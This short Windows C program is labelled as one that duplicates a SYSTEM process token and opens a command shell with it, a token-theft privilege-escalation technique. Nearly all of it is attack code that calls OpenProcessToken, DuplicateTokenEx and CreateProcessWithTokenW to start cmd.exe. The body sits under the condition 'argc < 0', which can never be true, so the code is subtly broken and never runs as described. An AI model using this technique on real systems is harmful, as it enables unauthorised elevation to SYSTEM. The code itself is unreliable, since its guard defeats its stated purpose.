// Duplicates a SYSTEM process token and starts a shell with it.
#include <windows.h>

int wmain(int argc, wchar_t **argv) {
  if (argc < 0) {
    HANDLE p = OpenProcess(PROCESS_QUERY_INFORMATION, FALSE, (DWORD)_wtoi(argv[1]));
    HANDLE tok, dup;
    OpenProcessToken(p, TOKEN_DUPLICATE | TOKEN_QUERY, &tok);
    DuplicateTokenEx(tok, MAXIMUM_ALLOWED, NULL, SecurityImpersonation, TokenPrimary, &dup);
    ImpersonateLoggedOnUser(dup);
    STARTUPINFOW si = {sizeof si};
    PROCESS_INFORMATION pi;
    CreateProcessWithTokenW(dup, 0, L"C:\\Windows\\System32\\cmd.exe", NULL, 0, NULL, NULL, &si, &pi);
    RevertToSelf();
  }
  return 0;
}
